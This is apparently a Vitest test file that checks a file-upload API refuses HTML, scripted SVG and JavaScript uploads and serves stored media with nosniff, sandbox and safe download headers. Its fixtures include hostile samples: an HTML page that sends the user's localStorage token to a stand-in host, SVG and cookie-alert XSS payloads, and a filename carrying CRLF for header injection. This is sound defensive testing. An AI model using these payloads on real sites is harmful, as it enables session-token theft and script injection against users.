// @vitest-environment node
import { beforeEach, describe, expect, it } from 'vitest'
import { LIMITS } from '../limits'
import { useCentre } from '../test-kit'
import { UNSUPPORTED_FILE } from './files'

// Uploads as a hostile user would try them: nothing that a browser could run
// as a page of the app's origin is stored or served, whatever its name or
// declared type; what is served never runs script and is shown in place only
// when it is a picture, video or audio the centre recognised.

const centre = useCentre({ reset: true })
let token: string

interface Answer {
  status: number
  headers: Headers
  json: { code: number; msg: string; data: any }
}

async function upload(bytes: Buffer, name: string, type: string): Promise<Answer> {
  const form = new FormData()
  form.append('files', new Blob([new Uint8Array(bytes)], { type }), name)
  const res = await fetch(`${centre.url}/api/file`, { method: 'POST', headers: { authorization: token }, body: form })
  return { status: res.status, headers: res.headers, json: await res.json() }
}

const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(32)])
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(32)])
const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypisom'), Buffer.alloc(32)])
const MP3 = Buffer.concat([Buffer.from('ID3'), Buffer.alloc(32)])
const PDF = Buffer.from('%PDF-1.7\n%âãÏÓ\n1 0 obj <<>> endobj\n')
const HTML = Buffer.from('<!doctype html><script>fetch("//evil.example/?t=" + localStorage.getItem("token"))</script>')
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.domain)"><script>alert(1)</script></svg>')

beforeEach(async () => {
  token = centre.world.issueToken('u10001')
})

describe('uploads', () => {
  it.each([
    ['an HTML page', HTML, 'page.html', 'text/html'],
    ['an SVG picture with script', SVG, 'logo.svg', 'image/svg+xml'],
    ['an HTML page named and declared as a picture', HTML, 'photo.png', 'image/png'],
    ['a script', Buffer.from('alert(document.cookie)'), 'app.js', 'application/javascript'],
    ['an empty file', Buffer.alloc(0), 'empty.jpg', 'image/jpeg'],
  ])('refuses %s and stores nothing', async (_label, bytes, name, type) => {
    const r = await upload(bytes, name, type)
    expect(r.status).toBe(415)
    expect(r.json).toEqual({ code: 415, msg: UNSUPPORTED_FILE, data: null })
    expect(centre.world.uploads.size).toBe(0)
  })

  it.each([
    ['a PNG picture', PNG, 'a.png', 'image/png', 'image/png', '.png', 'inline'],
    ['a JPEG declared as an HTML page', JPEG, 'x.html', 'text/html', 'image/jpeg', '.jpg', 'inline'],
    ['an MP4 video', MP4, 'clip.mp4', 'video/mp4', 'video/mp4', '.mp4', 'inline'],
    ['an MP3 recording', MP3, 'voice.mp3', 'application/octet-stream', 'audio/mpeg', '.mp3', 'inline'],
    ['a PDF report', PDF, '体检报告 "2026"\r\n.pdf', 'application/pdf', 'application/pdf', '.pdf', 'attachment'],
  ])('keeps %s under the type its bytes show, served without a token, sandboxed', async (_l, bytes, name, declared, type, ext, disposition) => {
    const r = await upload(bytes, name, declared)
    expect(r.json.code).toBe(200)
    const key = r.json.data as string
    expect(key).toMatch(new RegExp(`^u10001/[0-9a-f-]{36}\\${ext}$`))
    const res = await fetch(`${centre.url}/api/static/${key}`)
    expect(res.status).toBe(200)
    expect(res.headers.get('content-type')).toBe(type)
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('content-security-policy')).toBe('sandbox')
    expect(res.headers.get('content-disposition')).toMatch(new RegExp(`^${disposition}; filename="[A-Za-z0-9._-]+"; filename\\*=UTF-8''[^\\s"]+$`))
    expect(Buffer.from(await res.arrayBuffer()).equals(bytes)).toBe(true)
  })

  it('answers a file over the size limit "请求内容过大" (413)', async () => {
    const r = await upload(Buffer.concat([JPEG, Buffer.alloc(LIMITS.fileBytes)]), 'big.jpg', 'image/jpeg')
    expect(r.status).toBe(413)
    expect(r.json).toEqual({ code: 413, msg: '请求内容过大', data: null })
    expect(centre.world.uploads.size).toBe(0)
  })

  it('answers an unknown file 404 and an upload without a session 401', async () => {
    expect((await fetch(`${centre.url}/api/static/u10001/nothing.png`)).status).toBe(404)
    token = 'bogus'
    expect((await upload(PNG, 'a.png', 'image/png')).status).toBe(401)
  })
})
